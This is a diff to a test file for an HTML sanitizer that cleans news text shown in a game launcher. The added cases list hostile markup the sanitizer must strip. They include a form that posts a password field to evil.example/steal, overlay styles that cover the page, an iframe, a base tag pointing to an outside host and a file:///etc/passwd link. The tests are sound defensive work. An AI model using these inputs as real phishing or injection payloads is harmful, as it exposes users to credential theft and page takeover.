@@ -93,11 +93,39 @@ describe('sanitizeHtml keeps the news markup', () => {
     ['<a href="https://forum.example/t/1">fórum</a>'],
     ['<img src="https://cdn.example/a.png" alt="kép">'],
     ['<img class="smilie smilie--emoji" src="https://cdn.example/e.png" alt="😀">'],
-    ['<span style="color: #ff0000">piros</span>']
+    ['<a href="mailto:info@valdren.example">írj nekünk</a>'],
+    ['<a href="HTTP://forum.example/t/2">nagybetűs</a>'],
+    ['<img src="data:image/png;base64,iVBORw0KGgo=" alt="beágyazott">']
   ])('%s', async (html) => {
     expect((await sanitizeInBrowser(html)).unchanged).toBe(true)
   })
+})
 
+// What a news text may not do to the launcher even without script: restyle or cover it, ask the
+// player for input, embed other pages, hide links in a picture or change how the document loads.
+describe('sanitizeHtml removes what could restyle, cover or ask', () => {
+  it.each([
+    ['<style>body{display:none}</style><p>x</p>', '<p>x</p>'],
+    ['<svg><style>*{fill:red}</style></svg>', '<svg></svg>'],
+    ['<span style="color: #ff0000">piros</span>', '<span>piros</span>'],
+    ['<div style="position:fixed;inset:0;z-index:9999">fedő</div>', '<div>fedő</div>'],
+    // The controls go; their words stay as plain text.
+    ['<form action="https://evil.example/steal"><input name="password"><button>Küldés</button></form>', 'Küldés'],
+    ['<p>a<textarea>b</textarea><select><option>c</option></select></p>', '<p>abc</p>'],
+    ['<fieldset><legend>x</legend></fieldset>', '<legend>x</legend>'],
+    ['<img src="https://cdn.example/m.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,9,9" href="https://evil.example/"></map>', '<img src="https://cdn.example/m.png">'],
+    ['<iframe src="https://evil.example/"></iframe>', ''],
+    ['<link rel="stylesheet" href="https://evil.example/x.css"><meta name="x" content="y"><base href="https://evil.example/">', ''],
+    ['<a href="/settings">belső</a>', '<a>belső</a>'],
+    ['<a href="valdren://localhost/">saját</a>', '<a>saját</a>'],
+    ['<a href="tel:+3612345">hívj</a>', '<a>hívj</a>'],
+    ['<a href="file:///etc/passwd">fájl</a>', '<a>fájl</a>'],
+    ['<a href="//evil.example/x">protokoll nélkül</a>', '<a>protokoll nélkül</a>'],
+    ['<img src="x">', '<img>']
+  ])('%s', async (html, expected) => {
+    const { clean } = await sanitizeInBrowser(html)
+    expect(clean).toBe(expected)
+  })
 })
 
 describe('sanitizeHtml outside a browser', () => {
